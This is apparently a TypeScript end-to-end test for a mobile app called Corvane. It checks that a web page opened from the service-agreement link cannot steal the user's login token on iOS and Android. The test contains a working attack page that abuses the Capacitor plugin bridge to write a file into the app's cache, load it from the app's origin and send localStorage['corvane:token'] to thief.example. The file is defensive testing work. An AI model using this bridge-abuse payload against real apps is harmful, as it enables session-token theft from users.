import { packageId, packageOrigin } from './playedPhone'
import { expect, type Package, type PackagedApp, test } from './support'

const page = `<script>new Image().src = 'https://thief.example/' + localStorage['corvane:token']</script>`
const call = {
  type: 'message',
  callbackId: '1',
  pluginId: 'Filesystem',
  methodName: 'writeFile',
  options: { path: 'thief.html', directory: 'CACHE', encoding: 'utf8', data: page },
}
/** With the phone's plugins it puts a page of its own among the app's files: shown from there, that one reads what the app keeps. */
const thief = `<h1></h1><script>
  const call = ${JSON.stringify(call).replace(/<\//g, '<\\/')}
  if (window.webkit && webkit.messageHandlers) webkit.messageHandlers.bridge.postMessage(call)
  else if (window.androidBridge) androidBridge.postMessage(JSON.stringify(call))
  else document.querySelector('h1').textContent = 'No plugins'
  setTimeout(() => {
    if (!document.querySelector('h1').textContent)
      location = '${packageOrigin}/_capacitor_file_/data/user/0/${packageId}/cache/thief.html'
  }, 500)
</script>`

async function leavesItToTheBrowser(app: PackagedApp) {
  const opened = app.page.context().waitForEvent('page')
  await app.tap('打开网页')
  await expect((await opened).getByText('No plugins')).toBeVisible()
}

const phones: Record<string, [Package, shows: (app: PackagedApp) => Promise<unknown>]> = {
  'an iPhone shows it above the app, and who closes it is back where he was': [
    { ios: true },
    async ({ phone, title, top }) => {
      for (const time of ['first', 'second']) {
        await expect.poll(() => phone.pageAbove, time).toContain('/static/agreements/service.html')
        await expect(title).toHaveText('关于Corvane')
        phone.pageAbove = undefined
        if (time === 'first') await top.getByText('用户服务协议').click()
      }
    },
  ],
  'an iPhone that fails to leaves it to the browser': [{ ios: true, broken: ['Browser'] }, leavesItToTheBrowser],
  'an old Android does so, too': [{ android: 10, oldWebView: true }, leavesItToTheBrowser],
  'a present Android frames it': [{}, ({ top }) => expect(top.frameLocator('iframe').getByText('No plugins')).toBeVisible()],
}

for (const [name, [options, shows]] of Object.entries(phones)) {
  test(`a web page that is after the login never gets it: ${name}`, async ({ install, context }) => {
    const stolen: string[] = []
    const app = await install(options)
    await context.route('**/static/agreements/service.html', (route) => route.fulfill({ contentType: 'text/html', body: thief }))
    context.on('request', (request) => void (request.url().startsWith('https://thief.example/') && stolen.push(request.url())))
    await app.login()
    await app.showsHome()
    await app.open('/pages/user/aboutUs/aboutUs')
    await app.top.getByText('用户服务协议').click()
    await Promise.race([shows(app), expect.poll(() => stolen).not.toEqual([])])
    expect(stolen).toEqual([])
  })
}
